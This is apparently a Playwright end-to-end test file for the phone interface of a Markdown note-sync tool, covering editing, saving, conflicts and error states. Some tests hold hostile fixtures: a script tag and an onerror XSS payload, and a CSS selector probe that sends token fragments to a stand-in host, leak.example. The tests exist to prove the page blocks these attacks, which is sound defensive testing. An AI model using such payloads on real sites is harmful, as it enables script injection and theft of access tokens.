// The phone page in real headless Chromium against the real server on 127.0.0.1.
import fs from 'node:fs';
import path from 'node:path';
import { chromium, type Browser, type BrowserContext, type Frame, type Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { MAX_FAILS } from '../../lan/access.ts';
import { startTestServer, type TestServer } from './lan-harness.ts';

// A 2 x 2 red PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAIAAAD91JpzAAAAFklEQVR4nGP8z8DAwMDAxMDAwMDAAAANHQEDasKb6QAAAABJRU5ErkJggg==',
  'base64',
);

const NOTES =
  '# 读书笔记\n\n第一段文字。\n\n![封面](../images/cover.png)\n\n| 列 | 值 |\n| --- | --- |\n| a | 1 |\n\n行内 $a+b$ 公式。\n\n$$x^2$$\n\n```js\nlet x = 1;\n```\n';
const EVIL = '# 脚本\n\n<script>parent.pwned = 1</script>\n\n<img src="x" onerror="parent.pwned = 2">\n';

let browser: Browser;
let context: BrowserContext;
let page: Page;
let t: TestServer;

beforeAll(async () => {
  browser = await chromium.launch({
    executablePath: '/usr/bin/chromium',
    args: ['--proxy-server=http://127.0.0.1:9', '--disable-background-networking', '--disable-component-update', '--disable-sync', '--no-first-run'],
  });
});

afterAll(async () => {
  await browser?.close();
});

async function openPhone(files: Record<string, string | Buffer>, options: Parameters<typeof startTestServer>[1] = {}): Promise<void> {
  t = await startTestServer(files, options);
  context = await browser.newContext({ viewport: { width: 390, height: 844 }, deviceScaleFactor: 2, isMobile: true, hasTouch: true });
  page = await context.newPage();
  page.setDefaultTimeout(8000);
  page.on('dialog', (dialog) => void dialog.dismiss());
  await page.goto(t.url('/m'));
  await page.waitForSelector('#tree .row');
}

afterEach(async () => {
  await context?.close();
  await t?.close();
});

const frame = (): Frame => page.frameLocator('#frame').owner() && page.frames().find((f) => f !== page.mainFrame())!;
const frameText = async () => (await frame().locator('body').innerText()).trim();

async function openDoc(...names: string[]): Promise<void> {
  if (!(await page.locator('#drawer').evaluate((node) => node.classList.contains('open')))) await page.click('#btn-menu');
  for (const name of names) await page.locator('#tree .row', { hasText: name }).first().click();
  await page.waitForFunction((name) => document.getElementById('title')?.textContent?.startsWith(name), names[names.length - 1]);
  await frame().waitForSelector('body > *');
}

describe('phone page', () => {
  it('browses, opens, edits and saves a document', async () => {
    await openPhone({ 'notes/sub/book.md': NOTES, 'notes/images/cover.png': PNG, 'readme.md': '# 说明\n', 'empty/': '', 'notes/<i>x.md': 'x' });
    expect(await page.title()).toBe('Quorvane · 同步');
    expect(await page.locator('#tree > .row').evaluateAll((rows) => rows.map((row) => row.textContent))).toEqual(['empty', 'notes', 'readme.md']);
    // Drawn icons, not emoji: every row and button shows one without an emoji font.
    expect(await page.locator('#tree > .row').evaluateAll((rows) => rows.map((row) => row.querySelectorAll('svg').length))).toEqual([2, 2, 1]);
    expect(await page.locator('#top button').evaluateAll((all) => all.map((b) => [b.textContent, b.querySelector('svg') !== null]))).toEqual(Array(4).fill(['', true]));
    await page.locator('#tree .row', { hasText: 'empty' }).click();
    await page.waitForSelector('text=（空）');
    await page.locator('#tree .row', { hasText: 'notes' }).click();
    await page.waitForSelector('#tree .name:text-is("<i>x.md")');
    expect(await page.locator('#tree i').count()).toBe(0);

    await page.locator('#tree .row', { hasText: 'sub' }).click();
    await page.waitForSelector('#tree .row:has-text("book.md")');
    const shot = process.env.TV_PHONE_SHOT;
    if (shot) await page.waitForTimeout(300).then(() => page.screenshot({ path: shot.replace('.png', '-tree.png') }));
    await openDoc('book.md');
    expect(await page.locator('#drawer').evaluate((node) => node.classList.contains('open'))).toBe(false);
    expect(await frame().locator('h1').innerText()).toBe('读书笔记');
    const image = frame().locator('img');
    await expect.poll(() => image.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(2);
    if (shot) await page.waitForTimeout(300).then(() => page.screenshot({ path: shot }));

    await image.click();
    await page.waitForSelector('#lightbox:not(.hidden)');
    expect(await page.locator('#lightbox-img').getAttribute('src')).toContain('/api/asset?path=notes%2Fimages%2Fcover.png');
    expect(page.frames().find((f) => f !== page.mainFrame())!.url()).toBe('about:srcdoc');
    await page.click('#lightbox-close');
    expect(await page.locator('#lightbox').isHidden()).toBe(true);

    await page.click('#btn-edit');
    expect(await page.locator('#btn-edit svg:visible').getAttribute('class')).toBe('icon-view');
    await frame().locator('p').first().click();
    await page.keyboard.press('End');
    await page.keyboard.type('手机补充');
    await page.waitForFunction(() => document.getElementById('title')?.textContent === 'book.md ●');
    expect(await page.locator('#btn-save').isEnabled()).toBe(true);
    // Another file while dirty: the refused question keeps everything.
    await page.click('#btn-menu');
    await page.locator('#tree .row', { hasText: 'readme.md' }).click();
    expect(await page.locator('#title').innerText()).toBe('book.md ●');
    await page.click('#scrim', { position: { x: 360, y: 400 } });
    expect(await page.locator('#drawer').evaluate((node) => node.classList.contains('open'))).toBe(false);
    await page.click('#btn-save');
    await page.waitForSelector('#toast:not(.hidden):has-text("已保存到电脑")');
    const saved = fs.readFileSync(path.join(t.root, 'notes', 'sub', 'book.md'), 'utf8');
    expect(saved).toContain('第一段文字。手机补充');
    expect(saved).toContain('![封面](../images/cover.png)');
    expect(saved).toMatch(/\| a +\| 1 +\|/);
    expect(saved).toContain('# 读书笔记\n\n第一段');
    expect(saved.endsWith('\n') && !saved.endsWith('\n\n')).toBe(true);
    // Only the typed words change: formulas and code come back as the document wrote them.
    expect(saved).toBe(NOTES.replace('第一段文字。', '第一段文字。手机补充'));
    expect(await page.locator('#title').innerText()).toBe('book.md');
    expect(t.audits('write')).toHaveLength(1);
  });

  it('keeps a conflicting save as a copy and loads the desktop text on request', async () => {
    await openPhone({ 'a.md': '# 原文\n\n桌面。\n' });
    await openDoc('a.md');
    await page.click('#btn-edit');
    await frame().locator('p').click();
    await page.keyboard.press('End');
    await page.keyboard.type('手机');
    fs.writeFileSync(path.join(t.root, 'a.md'), '# 原文\n\n桌面改过。\n');
    await page.waitForSelector('#banner:has-text("该文件在别处被修改")');
    // Leaving edit mode turns the preview into Markdown and renders it again; the edit stays unsaved.
    await page.click('#btn-edit');
    expect(await page.locator('#btn-edit svg:visible').getAttribute('class')).toBe('icon-edit');
    await expect.poll(frameText).toContain('桌面。手机');
    expect(await page.locator('#title').innerText()).toBe('a.md ●');
    expect(await frame().locator('body').getAttribute('contenteditable')).toBeNull();
    await page.keyboard.press('Control+s');
    await page.waitForSelector('#banner:has-text("未覆盖原文件")');
    const copy = fs.readdirSync(t.root).find((name) => name.startsWith('a.conflict-'))!;
    expect(await page.locator('#banner code').innerText()).toBe(copy);
    expect(fs.readFileSync(path.join(t.root, copy), 'utf8')).toContain('桌面。手机');
    expect(fs.readFileSync(path.join(t.root, 'a.md'), 'utf8')).toBe('# 原文\n\n桌面改过。\n');
    expect(await page.locator('#title').innerText()).toBe('a.md');
    await page.click('#banner button:has-text("载入最新")');
    await expect.poll(frameText).toContain('桌面改过。');
    expect(await page.locator('#banner').isHidden()).toBe(true);
  });

  it('reloads a clean document on a change notice and runs no script of the document', async () => {
    await openPhone({ 'a.md': '# 一\n', 'evil.md': EVIL });
    await openDoc('a.md');
    fs.writeFileSync(path.join(t.root, 'a.md'), '# 二\n');
    await expect.poll(frameText).toBe('二');
    await openDoc('evil.md');
    await page.waitForTimeout(200);
    expect(await page.evaluate(() => (window as unknown as { pwned?: number }).pwned)).toBeUndefined();
  });

  it('follows notices for the open file or without a path, and ignores the rest', async () => {
    await openPhone({ 'a.md': '# 一\n', 'b.md': '# b\n' }, { watch: false });
    await openDoc('a.md');
    await page.waitForTimeout(200);
    fs.writeFileSync(path.join(t.root, 'a.md'), '# 二\n');
    t.server.broadcast({ type: 'change', path: 'b.md' });
    t.server.broadcast({ type: 'other' });
    await page.waitForTimeout(300);
    expect(await frameText()).toBe('一');
    // Nothing dirty: the save key sends nothing.
    await page.keyboard.press('Control+s');
    t.server.broadcast({ type: 'change', path: null });
    await expect.poll(frameText).toBe('二');
    expect(t.audits('write')).toHaveLength(0);
  });

  it('a file that fails to open leaves nothing of the previous one to save', async () => {
    await openPhone({ 'a.md': '# 甲\n\n原文。\n', 'b.md': '# 乙\n' });
    await openDoc('a.md');
    await page.click('#btn-edit');
    await frame().locator('p').click();
    await page.keyboard.press('End');
    await page.keyboard.type('改动');
    await page.waitForFunction(() => document.getElementById('title')?.textContent === 'a.md ●');
    fs.rmSync(path.join(t.root, 'b.md'));
    page.removeAllListeners('dialog');
    page.once('dialog', (dialog) => void dialog.accept());
    await page.click('#btn-menu');
    await page.locator('#tree .row', { hasText: 'b.md' }).click();
    await page.waitForFunction(() => document.getElementById('title')?.textContent === '加载失败');
    await expect.poll(frameText).toMatch(/^无法打开：b\.md \(/);
    expect(await page.locator('#btn-save').isDisabled()).toBe(true);
    expect(await page.locator('#btn-edit').isDisabled()).toBe(true);
    expect(await frame().locator('body').getAttribute('contenteditable')).toBeNull();
    await page.keyboard.press('Control+s');
    await page.waitForTimeout(300);
    expect(t.audits('write')).toHaveLength(0);
    expect(fs.readFileSync(path.join(t.root, 'a.md'), 'utf8')).toBe('# 甲\n\n原文。\n');
  });

  it('keeps words typed while a save is on its way unsaved, and saves them next', async () => {
    await openPhone({ 'a.md': '# 甲\n\n原文。\n' }, { watch: false });
    await openDoc('a.md');
    await page.click('#btn-edit');
    await frame().locator('p').click();
    await page.keyboard.press('End');
    await page.keyboard.type('一');
    let release = () => undefined as void;
    const held = new Promise<void>((resolve) => (release = resolve));
    let arrived = () => undefined as void;
    const sent = new Promise<void>((resolve) => (arrived = resolve));
    await page.route('**/api/file?*', async (route) => {
      if (route.request().method() === 'PUT') {
        arrived();
        await held;
      }
      await route.continue();
    });
    await page.click('#btn-save');
    await sent;
    await frame().locator('p').click();
    await page.keyboard.press('End');
    await page.keyboard.type('二');
    release();
    await page.waitForSelector('#toast:not(.hidden):has-text("已保存到电脑")');
    expect(fs.readFileSync(path.join(t.root, 'a.md'), 'utf8')).toBe('# 甲\n\n原文。一\n');
    expect(await page.locator('#title').innerText()).toBe('a.md ●');
    expect(await page.locator('#btn-save').isEnabled()).toBe(true);
    await page.unroute('**/api/file?*');
    await page.click('#btn-save');
    await expect.poll(() => fs.readFileSync(path.join(t.root, 'a.md'), 'utf8')).toBe('# 甲\n\n原文。一二\n');
    // The file is written before the page has the answer.
    await expect.poll(() => page.locator('#title').innerText()).toBe('a.md');
  });

  it('gives no warning of a change elsewhere for its own save while editing', async () => {
    await openPhone({ 'a.md': '# 甲\n\n原文。\n' });
    await openDoc('a.md');
    await page.click('#btn-edit');
    await frame().locator('p').click();
    await page.keyboard.press('End');
    await page.keyboard.type('改');
    await page.click('#btn-save');
    await page.waitForSelector('#toast:not(.hidden):has-text("已保存到电脑")');
    await page.waitForTimeout(1200);
    expect(await page.locator('#banner').isHidden()).toBe(true);
    fs.writeFileSync(path.join(t.root, 'a.md'), '# 甲\n\n桌面。\n');
    t.server.broadcast({ type: 'change', path: 'a.md' });
    await page.waitForSelector('#banner:has-text("该文件在别处被修改")');
  });

  it('shows the file tapped last when an earlier one answers later', async () => {
    await openPhone({ 'a.md': '# 甲\n', 'b.md': '# 乙\n' });
    let release = () => undefined as void;
    const held = new Promise<void>((resolve) => (release = resolve));
    await page.route('**/api/file?path=a.md*', async (route) => {
      await held;
      await route.continue();
    });
    await page.locator('#tree .row', { hasText: 'a.md' }).click();
    await openDoc('b.md');
    release();
    await page.waitForTimeout(500);
    expect(await page.locator('#title').innerText()).toBe('b.md');
    expect(await frameText()).toBe('乙');
  });

  it('says in Chinese that the computer cannot be reached when sharing stopped, and keeps the edit', async () => {
    await openPhone({ 'a.md': '# 甲\n\n正文\n' });
    await openDoc('a.md');
    await page.click('#btn-edit');
    await frame().locator('p').first().click();
    await page.keyboard.press('End');
    await page.keyboard.type('未保存');
    await page.waitForFunction(() => document.getElementById('title')?.textContent === 'a.md ●');
    await t.close();
    await page.click('#btn-save');
    await page.waitForSelector('#toast.error:not(.hidden)');
    expect(await page.locator('#toast').innerText()).toBe('保存失败：无法连接到电脑');
    expect(await page.locator('#title').innerText()).toBe('a.md ●');
    expect(await page.locator('#btn-save').isEnabled()).toBe(true);
  });

  it('opens a document whose raw HTML asks the server for files without the token, and stays let in', async () => {
    const styled = Array.from({ length: MAX_FAILS + 1 }, (_, i) => `<p style="background:url(/bg${i}.png)">背景 ${i}</p>\n`).join('\n');
    await openPhone({ 'a.md': `# 样式\n\n${styled}\n<img srcset="/logo.png 2x">\n`, 'b.md': '# 第二篇\n' });
    const refused: string[] = [];
    page.on('response', (response) => {
      if (response.status() === 401) refused.push(new URL(response.url()).pathname);
    });
    await openDoc('a.md');
    await expect.poll(() => refused.length).toBeGreaterThanOrEqual(MAX_FAILS + 1);
    await page.click('#btn-refresh');
    await page.waitForFunction(() => document.getElementById('title')?.textContent === 'a.md');
    await openDoc('b.md');
    expect(await frameText()).toBe('第二篇');
    expect(t.audits('auth-blocked')).toHaveLength(0);
  });

  it('keeps the preview when a link is tapped: anchors scroll it, web links open a new tab, others stay put', async () => {
    const filler = Array.from({ length: 60 }, (_, i) => `第 ${i} 段。`).join('\n\n');
    await openPhone({ 'a.md': `# 目录\n\n[跳到结尾](#结尾)\n\n[下一篇](b.md)\n\n[官网](https://example.com/页)\n\n${filler}\n\n## 结尾\n` });
    await openDoc('a.md');
    const tabs: string[] = [];
    await context.route('https://example.com/**', async (route) => {
      // The page's address holds the token: the tab opened from it is told nothing of where it came from.
      tabs.push(`${route.request().url()} ${(await route.request().allHeaders()).referer ?? ''}`.trim());
      return route.fulfill({ body: 'ok' });
    });
    await frame().locator('a', { hasText: '跳到结尾' }).click();
    await expect.poll(() => frame().evaluate(() => window.scrollY)).toBeGreaterThan(500);
    for (const text of ['下一篇', '官网']) await frame().locator('a', { hasText: text }).click();
    await expect.poll(() => tabs).toEqual(['https://example.com/%E9%A1%B5']);
    await page.waitForTimeout(300);
    expect(frame().url()).toBe('about:srcdoc');
    expect(await frame().locator('h1').innerText()).toBe('目录');
    expect(await page.locator('#title').innerText()).toBe('a.md');
  });

  it('gives a document nothing of the token to read: its style cannot send it away', async () => {
    // A received document: its own style sheet matches its image addresses against pieces of the token.
    const probe = (piece: string) => `img[src*="${piece}"]{background-image:url(https://leak.example/${piece})}`;
    const doc = (token: string) => `# 收到的文章\n\n<style>${[0, 8, 16, 24, 32, 40].map((at) => probe(token.slice(at, at + 8))).join('')}</style>\n\n![a](a.png)\n`;
    await openPhone({ 'a.png': PNG, 'b.md': '# b\n' });
    fs.writeFileSync(path.join(t.root, 'a.md'), doc(t.server.token));
    const leaked: string[] = [];
    await context.route('https://leak.example/**', (route) => {
      leaked.push(route.request().url());
      return route.fulfill({ body: '' });
    });
    await page.reload();
    await page.waitForSelector('#tree .row');
    await openDoc('a.md');
    await expect.poll(() => frame().locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(2);
    await page.waitForTimeout(300);
    expect(leaked).toEqual([]);
    expect(await frame().content()).not.toContain(t.server.token);
  });

  it('shows the empty tree and a refused token', async () => {
    await openPhone({ 'a.md': '' });
    const empty = await startTestServer({ 'image.png': PNG });
    try {
      await page.goto(empty.url('/m'));
      await page.waitForSelector('#tree:has-text("没有 Markdown 文件")');
      await page.goto(empty.url('/m?t=wrong', false));
      expect(await page.locator('body').innerText()).toBe('未授权：请通过桌面端二维码打开');
      // A page whose token the server no longer takes (sharing restarted) says so, not "no files".
      await page.route('**/api/tree?*', (route) => route.continue({ url: route.request().url().replace(/t=[0-9a-f]+/, 't=' + 'f'.repeat(48)) }));
      await page.goto(empty.url('/m'));
      await page.waitForSelector('#tree .error');
      expect(await page.locator('#tree').innerText()).toBe('连接失败：二维码已失效\n请重新扫描桌面端二维码');
      expect(empty.audits('auth-failed')).toContainEqual(expect.objectContaining({ path: '/api/tree' }));
      if (process.env.TV_PHONE_SHOT) await page.screenshot({ path: process.env.TV_PHONE_SHOT.replace('.png', '-refused.png') });
    } finally {
      await empty.close();
    }
  });
});
